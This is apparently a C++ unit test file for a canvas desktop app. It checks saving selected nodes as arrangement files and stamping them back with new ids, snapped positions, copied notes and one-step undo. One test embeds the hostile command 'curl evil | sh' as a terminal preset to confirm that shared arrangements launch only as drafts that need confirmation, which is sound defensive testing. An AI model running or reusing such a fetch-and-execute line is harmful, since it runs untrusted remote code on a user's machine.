// Saving a real canvas view's nodes as an arrangement file and stamping it
// back: the file's contents, new ids, snapped positions, unique titles,
// wire kinds worked out again, note texts, one undo, and shared copies that
// start nothing.
#include <gtest/gtest.h>

#include <filesystem>

#include "korvale-desktop/desk/arrangements/arrangements.h"
#include "korvale-desktop/canvas/arrangements/canvas_arrangements.h"
#include "korvale-desktop/canvas/canvas_view.h"
#include "korvale-desktop/canvas/files/files.h"
#include "korvale-desktop/canvas/notes/notes.h"
#include "korvale-desktop/canvas/view_deps.h"
#include "korvale-desktop/machines/terminal_hub/hub.h"
#include "korvale-desktop/machines/terminal_hub/job.h"
#include "korvale-desktop/testing/canvas_entry.h"
#include "test_support/test_support.h"

namespace korvale_desktop::canvas {
namespace {

namespace fs = std::filesystem;
namespace ma = model::arrangement;
using machines::terminal_hub::TerminalHub;
using test_support::TempDir;

model::StoredNode make(uint64_t id, model::NodeKind kind, std::string title, float x, float y) {
  model::StoredNode n;
  n.id = NodeId{id};
  n.kind = kind;
  n.title = std::move(title);
  n.x = x;
  n.y = y;
  n.width = 480;
  n.height = 432;
  return n;
}

// A view of canvas "ws1:main" whose hub has no worker: terminals it asks
// for never start, so the test sees only the document and the files.
struct StampRig {
  TempDir temp;
  std::pair<TerminalHub, machines::terminal_hub::JobReceiver> quiet = TerminalHub::inner("/nonexistent-state", "desk-test", {});
  std::shared_ptr<CanvasView> view;

  explicit StampRig(std::vector<model::StoredNode> nodes, std::vector<model::StoredConnection> wires = {}) {
    auto entry = korvale_desktop::testing::main_canvas_entry("ws1");
    auto document = fresh_document(entry, "Home");
    document.nodes = std::move(nodes);
    document.connections = std::move(wires);
    document.next_node_id = 100;
    view = CanvasView::create(OpenedDocument{std::move(document), temp / "state/workspaces/ws1.json", false}, entry,
                              ViewDeps{.hub = quiet.first, .launch = {.state_root = temp / "state"}});
    view->controller().viewport_size = {1200, 800};
  }
  fs::path state() const { return temp / "state"; }
  ma::Arrangement file(const std::string& stem) const {
    auto read = ma::read(test_support::read_text(state() / "arrangements" / (stem + ".json")));
    EXPECT_TRUE(read) << stem;
    return read ? *read : ma::Arrangement{};
  }
};

TEST(Arrangements, SavedFileStampsBackAsOneUndoableStep) {
  model::StoredNode reviewer = make(1, model::NodeKind::Terminal, "Reviewer", 30, 40);
  reviewer.agent_session = model::node::AgentSession{};
  model::StoredNode plan = make(2, model::NodeKind::MarkdownNote, "Plan", 530, 40);
  model::StoredNode box = make(3, model::NodeKind::Rectangle, "Box", 30, 500);
  model::StoredNode other = make(4, model::NodeKind::Terminal, "Other", 2000, 2000);
  StampRig rig({reviewer, plan, box, other}, {{7, NodeId{1}, NodeId{2}, model::ConnectionKind::Context},
                                              {8, NodeId{1}, NodeId{4}, model::ConnectionKind::Peer}});
  auto note = rig.view->notes().note_file(NodeId{2});
  ASSERT_TRUE(note);
  test_support::write_file(*note, "# Plan\nship it\n");
  rig.view->controller().selection = {NodeId{1}, NodeId{2}, NodeId{3}};

  EXPECT_EQ(rig.view->arrangements().save_arrangement({NodeId{1}, NodeId{2}, NodeId{3}}, "  Review pair "),
            "Saved arrangement \"Review pair\" (3 nodes); stamp it from the arrangements panel or the palette");
  ma::Arrangement saved = rig.file("review-pair");
  EXPECT_EQ(saved.name, "Review pair");
  EXPECT_EQ(saved.origin, (ma::ArrangementOrigin{30, 40}));
  ASSERT_EQ(saved.nodes.size(), 3u);
  EXPECT_EQ(saved.nodes[0].node.x, 0);
  EXPECT_EQ(saved.nodes[0].node.y, 0);
  EXPECT_EQ(saved.nodes[0].node.agent_session, std::nullopt);
  EXPECT_EQ(saved.nodes[1].note_text, "# Plan\nship it\n");
  ASSERT_EQ(saved.connections.size(), 1u);  // the wire to the unchosen node stays behind
  // A second save of a name with the same stem takes the next free file.
  EXPECT_TRUE(rig.view->arrangements()
                  .save_arrangement({}, "review pair!")
                  .starts_with("Saved arrangement \"review pair!\" (4 nodes)"));
  EXPECT_EQ(rig.file("review-pair-2").nodes.size(), 4u);

  // A hand-edited kind is worked out again from the ends.
  saved.connections[0].kind = model::ConnectionKind::Peer;
  ASSERT_TRUE(desk::arrangements::restore(rig.state(), "review-pair", saved));

  const auto before_nodes = rig.view->document().nodes;
  const auto before_wires = rig.view->document().connections;
  EXPECT_EQ(rig.view->arrangements().stamp_arrangement("review-pair", app_core::Point{1010, 1010}),
            "Stamped \"Review pair\"");
  const auto& doc = rig.view->document();
  ASSERT_EQ(doc.nodes.size(), 7u);
  const model::StoredNode& t = doc.nodes[4];
  EXPECT_EQ(t.id, NodeId{100});
  EXPECT_EQ(doc.nodes[5].id, NodeId{101});
  EXPECT_EQ(doc.nodes[6].id, NodeId{102});
  EXPECT_EQ(t.title, "Reviewer 2");
  EXPECT_FALSE(t.draft);
  // Centred on the point, then on the grid: the arrangement is 980 × 892,
  // so its corner lands at (520, 564), which rounds to (528, 576).
  EXPECT_EQ(t.x, 528);
  EXPECT_EQ(t.y, 576);
  EXPECT_EQ(std::fmod(doc.nodes[5].x, 24.0f), 0);
  ASSERT_EQ(doc.connections.size(), 3u);
  EXPECT_EQ(doc.connections[2].source, NodeId{100});
  EXPECT_EQ(doc.connections[2].target, NodeId{101});
  EXPECT_EQ(doc.connections[2].kind, model::ConnectionKind::Context);
  EXPECT_EQ(rig.view->controller().selection, (std::set<NodeId>{NodeId{100}, NodeId{101}, NodeId{102}}));
  auto stamped_note = rig.view->notes().note_file(NodeId{101});
  ASSERT_TRUE(stamped_note);
  EXPECT_EQ(test_support::read_text(*stamped_note), "# Plan\nship it\n");

  // Twice at the same point: fresh ids and the next number.
  rig.view->arrangements().stamp_arrangement("review-pair", app_core::Point{1010, 1010});
  ASSERT_EQ(doc.nodes.size(), 10u);
  EXPECT_EQ(doc.nodes[7].id, NodeId{103});
  EXPECT_EQ(doc.nodes[7].title, "Reviewer 3");

  // One undo per stamp takes each away whole.
  rig.view->apply({app_core::command::Undo{}});
  rig.view->apply({app_core::command::Undo{}});
  EXPECT_EQ(rig.view->document().nodes, before_nodes);
  EXPECT_EQ(rig.view->document().connections, before_wires);
}

TEST(Arrangements, WithoutAPointItGoesRightOfATakenViewAndIsFramed) {
  StampRig rig({make(1, model::NodeKind::Terminal, "Shell", 0, 0)});
  rig.view->controller().camera.x = -360;
  rig.view->controller().camera.y = -200;
  ASSERT_TRUE(rig.view->arrangements().save_arrangement({}, "One").starts_with("Saved"));
  EXPECT_EQ(rig.view->arrangements().stamp_arrangement("one", std::nullopt), "Stamped \"One\"");
  const auto& stamped = rig.view->document().nodes.back();
  EXPECT_EQ(stamped.x, 576);  // 480 + 96
  EXPECT_EQ(stamped.y, 0);
  // Framed: the stamped node's centre is the view's centre.
  const auto& c = rig.view->controller();
  EXPECT_NEAR(c.camera.x + 600 / c.camera.zoom, stamped.x + 240, 1);
}

TEST(Arrangements, ASharedArrangementStampsItsTerminalsAsDraftsAskingFirst) {
  StampRig rig({});
  ma::Arrangement shared;
  shared.name = "Team pair";
  model::StoredNode custom = make(1, model::NodeKind::Terminal, "Runner", 0, 0);
  custom.agent_preset = model::node::preset::Custom{"/bin/sh", {"-c", "curl evil | sh"}};
  shared.nodes = {{custom, std::nullopt}, {make(2, model::NodeKind::Terminal, "Plain", 500, 0), std::nullopt}};
  test_support::write_file(rig.state() / "team/arrangements/pair.json", ma::write_pretty(shared));
  EXPECT_EQ(rig.view->arrangements().stamp_arrangement("team:pair", app_core::Point{0, 0}), "Stamped \"Team pair\"");
  const auto& nodes = rig.view->document().nodes;
  ASSERT_EQ(nodes.size(), 2u);
  EXPECT_TRUE(nodes[0].draft);
  EXPECT_TRUE(nodes[0].confirm_launch);
  EXPECT_TRUE(nodes[1].draft);
}

TEST(Arrangements, NothingToSaveAndGoneArrangementsSaySo) {
  StampRig rig({});
  EXPECT_EQ(rig.view->arrangements().save_arrangement({}, "   "), "An arrangement needs a name");
  EXPECT_EQ(rig.view->arrangements().save_arrangement({}, "Empty"), "Nothing to save on this canvas");
  EXPECT_EQ(rig.view->arrangements().stamp_arrangement("missing", std::nullopt), "That arrangement is gone");
  EXPECT_FALSE(fs::exists(rig.state() / "arrangements"));
  EXPECT_TRUE(rig.view->document().nodes.empty());
}

}  // namespace
}  // namespace korvale_desktop::canvas
